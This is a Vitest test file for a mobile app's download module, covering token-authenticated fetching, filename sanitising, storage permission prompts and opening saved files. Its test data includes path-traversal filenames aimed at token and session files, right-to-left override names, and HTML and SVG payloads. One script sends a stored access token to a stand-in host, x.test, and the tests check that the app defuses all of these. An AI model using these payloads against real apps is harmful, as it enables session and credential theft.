import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
import { DownloadState, setStorageSync, type PermissionDecision } from '@/runtime'
import {
  answerPermissionRequest,
  getUiState,
  listDownloads,
  listPermissionRequests,
  setProfile,
  setSaveOffer,
} from '@/runtime/testing'
import { signIn } from '../../../demo-server/testing.ts'
import { SAMPLE_FILES } from '../../../demo-server/fileStore.ts'
import { ACCESS_TOKEN } from '../service/storageKeys'
// The store hands the download its permission request, as it does when the app starts.
import '@/store'
import { useTestBackEnd, type TestBackEnd } from '../testing'
import { download, downloadFile, safeFileName } from './download'

let backEnd: TestBackEnd

beforeEach(() => {
  backEnd = useTestBackEnd()
})

afterEach(() => {
  vi.useRealTimers()
})

const DOWNLOAD_PATH = '/adminFile/sso/public/download'

describe('download', () => {
  it('fetches the bytes with the session token as a PNG data text', async () => {
    const { adminToken } = await signIn(backEnd.server)
    setStorageSync(ACCESS_TOKEN, adminToken)
    const [, pdf] = SAMPLE_FILES
    const text = await download(pdf.ossFileId)
    expect(text).toBe(`data:image/png;base64,${Buffer.from(pdf.bytes).toString('base64')}`)
    const [sent] = backEnd.sentTo('/adminFile/sso/download')
    expect(sent.url.searchParams.get('ossFileId')).toBe(pdf.ossFileId)
    expect(sent.header['admin-token']).toBe(adminToken)
  })

  it("builds the data text from a refusal's bytes too", async () => {
    const refusal = new Uint8Array([0x7b, 0x7d, 0x00, 0xff])
    backEnd.override('/adminFile/sso/download', () => new Response(refusal, { status: 500 }))
    expect(await download('9001')).toBe('data:image/png;base64,e30A/w==')
  })

  it('rejects when no answer comes', async () => {
    backEnd.server.faults.arm('/adminFile/sso/download', { kind: 'drop' })
    await expect(download('9001')).rejects.toMatchObject({
      errMsg: expect.stringContaining('fail'),
    })
  })
})

describe('safeFileName', () => {
  it.each([
    { name: '监理规划.pdf', safe: '监理规划.pdf' },
    { name: '../../data/app/token.txt', safe: 'token.txt' },
    { name: 'C:\\Users\\x\\..\\报告.docx', safe: '报告.docx' },
    { name: 'a\u0000b\r\n\u007f.pdf', safe: 'ab.pdf' },
    { name: 'report\u202egpj.exe', safe: 'reportgpj.exe' },
    { name: '\u202a\u202b\u202c\u202d监理\u2066\u2067\u2068\u2069日志.pdf', safe: '监理日志.pdf' },
    { name: 'report..pdf', safe: 'report.pdf' },
    { name: '  周报.xlsx  ', safe: '周报.xlsx' },
    { name: '..', safe: '' },
    { name: 'docs/', safe: '' },
    { name: '', safe: '' },
    { name: null, safe: '' },
    { name: 9001, safe: '9001' },
  ])('makes $name into "$safe"', ({ name, safe }) => {
    expect(safeFileName(name)).toBe(safe)
  })
})

describe('downloadFile', () => {
  let opened: string[]

  beforeEach(() => {
    setProfile('android')
    setSaveOffer(() => undefined)
    opened = []
    vi.spyOn(window, 'open').mockImplementation((url) => {
      opened.push(String(url))
      return {} as Window
    })
    vi.useFakeTimers()
  })

  it.each<PermissionDecision>(['granted', 'denied'])(
    'asks for storage, then saves into the app folder and opens the file 1500 ms later (%s)',
    async (decision) => {
      answerPermissionRequest('android.permission.WRITE_EXTERNAL_STORAGE', decision)
      let seen: { loading: string | undefined; asked: number } | undefined
      backEnd.onRequest = () => {
        seen = { loading: getUiState().loading?.title, asked: listPermissionRequests().length }
      }
      await downloadFile({ fileId: 9002, name: '监理规划.pdf' })
      expect(seen).toEqual({ loading: '正在下载', asked: 1 })
      expect(backEnd.sentTo(DOWNLOAD_PATH)[0].url.searchParams.get('ossFileId')).toBe('9002')
      expect(backEnd.sentTo(DOWNLOAD_PATH)[0].header).not.toHaveProperty('admin-token')
      expect(listDownloads().map((task) => task.filename)).toEqual([
        '_downloads/Orlenta/监理规划.pdf',
      ])
      const ui = getUiState()
      expect(ui.loading).toBeNull()
      expect(ui.toast).toMatchObject({
        title: '已保存到文件夹：/Orlenta/监理规划.pdf',
        mask: true,
        duration: 3000,
      })
      await vi.advanceTimersByTimeAsync(1499)
      expect(opened).toEqual([])
      await vi.advanceTimersByTimeAsync(1)
      expect(opened).toHaveLength(1)
    },
  )

  it('starts at once without the storage request when told so', async () => {
    await downloadFile({ fileId: 9002, name: '监理规划.pdf' }, { askPermission: false })
    expect(listPermissionRequests()).toEqual([])
    expect(listDownloads().map((task) => task.filename)).toEqual(['_downloads/Orlenta/监理规划.pdf'])
    expect(getUiState().toast?.title).toBe('已保存到文件夹：/Orlenta/监理规划.pdf')
  })

  it.each([
    { name: '../../shared_prefs/session.xml', saved: 'session.xml' },
    { name: '..\\..', saved: '9003' },
  ])('saves a file named $name from the server as "$saved" only', async ({ name, saved }) => {
    await downloadFile({ fileId: 9003, name })
    expect(listDownloads()[0].filename).toBe(`_downloads/Orlenta/${saved}`)
    expect(getUiState().toast?.title).toBe(`已保存到文件夹：/Orlenta/${saved}`)
  })

  it.each([
    {
      name: '整改通知.html',
      type: 'text/html; charset=utf-8',
      body: '<script>fetch("//x.test/?t=" + localStorage.getItem("Access-Token"))</script>',
      shownAs: 'text/plain;charset=utf-8',
    },
    {
      name: '总平面图.svg',
      type: 'image/svg+xml',
      body: '<svg xmlns="http://www.w3.org/2000/svg" onload="alert(localStorage.refreshToken)"/>',
      shownAs: 'text/plain;charset=utf-8',
    },
    { name: '现场照片.png', type: 'image/png', body: 'PNG', shownAs: 'image/png' },
  ])('opens a downloaded $name as $shownAs', async ({ name, type, body, shownAs }) => {
    backEnd.override(DOWNLOAD_PATH, () => new Response(body, { headers: { 'content-type': type } }))
    const blobs = new Map<string, Blob>()
    const createObjectURL = URL.createObjectURL.bind(URL)
    vi.spyOn(URL, 'createObjectURL').mockImplementation((blob) => {
      const url = createObjectURL(blob)
      blobs.set(url, blob as Blob)
      return url
    })
    await downloadFile({ fileId: 9100, name })
    await vi.advanceTimersByTimeAsync(1500)
    expect(opened).toHaveLength(1)
    const shown = blobs.get(opened[0])!
    expect([shown.type, await shown.text()]).toEqual([shownAs, body])
  })

  it('tells of a failure, forgets the task and opens nothing', async () => {
    await downloadFile({ fileId: 'project/9/none.pdf', name: '不存在.pdf' })
    expect(getUiState().loading).toBeNull()
    expect(getUiState().toast).toMatchObject({ title: '下载失败，请稍后重试', mask: true })
    expect(listDownloads()).toEqual([])
    await vi.advanceTimersByTimeAsync(5000)
    expect(opened).toEqual([])
  })

  it('lets another download go on when one fails', async () => {
    backEnd.server.faults.arm(DOWNLOAD_PATH, { kind: 'delay', ms: 2000 }, { times: 1 })
    const slow = downloadFile({ fileId: 9001, name: '项目部平面布置图.png' })
    await vi.advanceTimersByTimeAsync(0)
    await downloadFile({ fileId: 'none', name: 'x.pdf' })
    expect(getUiState().toast?.title).toBe('下载失败，请稍后重试')
    const [running] = listDownloads()
    expect(running.filename).toBe('_downloads/Orlenta/项目部平面布置图.png')
    expect(running.state).not.toBe(DownloadState.Failed)
    await vi.advanceTimersByTimeAsync(2000)
    await slow
    expect(running.state).toBe(DownloadState.Finished)
    expect(getUiState().toast?.title).toBe('已保存到文件夹：/Orlenta/项目部平面布置图.png')
  })
})
